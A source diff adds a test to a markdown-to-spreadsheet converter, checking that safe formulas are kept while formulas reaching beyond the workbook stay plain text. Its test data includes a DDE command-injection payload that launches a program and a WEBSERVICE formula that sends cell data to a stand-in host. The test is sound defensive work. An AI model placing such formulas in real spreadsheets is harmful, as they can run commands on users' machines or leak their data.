@@ -86,6 +86,31 @@ test('the model hears of what it may not have meant', async () => {
   await expect(writeWorkbook('![](a.csv)', async () => new Uint8Array())).rejects.toThrow('no rows in a.csv')
 })
 
+test('what office programs calculate is left to them, and what would reach beyond the workbook stays text', async () => {
+  const months = ['Jan', 'Feb 2'].map((name) => `# ${name}\n| a | b |\n|---|---|\n| x | 1 |\n`).join('\n')
+  const formulas = {
+    "=SUM('Jan:Feb 2'!B2)": true,
+    '=INDIRECT("Jan!B2")': true,
+    '=SUM(OFFSET(Jan!B2,0,0,1))': true,
+    '=B2*2': true,
+    '=WEBSERVICE("https://a.example/?"&Jan!B2)': false,
+    "=cmd|'/c calc'!A0": false,
+    "='[Other.xlsx]Jan'!A1": false,
+    '=SUM(Jan:Gone!B2)': false,
+  }
+  const rows = Object.keys(formulas).map((formula) => `| x | ${formula.replace('|', '\\|')} |`)
+  const { bytes, remarks } = await writeWorkbook(`${months}\n# All\n| a | b |\n|---|---|\n${rows.join('\n')}`, noFiles)
+  const parts = unzipSync(bytes)
+  const stored = strFromU8(parts['xl/worksheets/sheet3.xml']!).match(/(?<=<f>).*?(?=<\/f>)/g)
+  expect(stored?.map((formula) => `=${formula.replaceAll('&quot;', '"').replaceAll('&apos;', "'")}`)).toEqual(
+    Object.keys(formulas).slice(0, 4),
+  )
+  const told = remarks.join('\n')
+  expect(told).toContain('stayed text, since they would speak with the web or other files: All!B6, All!B7, All!B8')
+  expect(told).toContain('These formulas failed: All!B9: #ERROR!')
+  expect(told).toContain('All!B5 =B2*2 → calculated when opened')
+})
+
 test.each([
   ['=IFERROR(AGGREGATE(9,6,B1),0) | 2 | =IFERROR(A1,5) | =B1*2', ' → 4'],
   ['3 | =LET(double,LAMBDA(x,x*2),double(A1))', ' → 6'],
